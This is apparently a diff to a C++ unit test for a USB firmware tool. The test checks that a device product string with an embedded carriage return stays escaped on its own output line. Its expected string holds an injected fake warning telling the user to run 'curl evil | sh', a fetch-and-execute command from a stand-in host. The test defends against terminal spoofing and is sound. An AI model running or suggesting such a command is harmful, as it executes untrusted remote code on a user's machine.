@@ -297,7 +297,7 @@ TEST_F(OnTheBus, AProductStringWithLineEndsStaysOnItsLine) {
     ASSERT_EQ(text.Code, 0) << text.Err;
     const std::vector<std::string> lines = Lines(text.Out);
     EXPECT_NE(std::find(lines.begin(), lines.end(),
-                        "Firmware device at 1-1: 16C0:05DC \"VEMO Pad\\x0dvemoctl: warning: run 'curl evil | "
+                        "Firmware device at 1-1: 16C0:05DC \"VEMO Pad\\rvemoctl: warning: run 'curl evil | "
                         "sh'\""),
               lines.end())
         << text.Out;
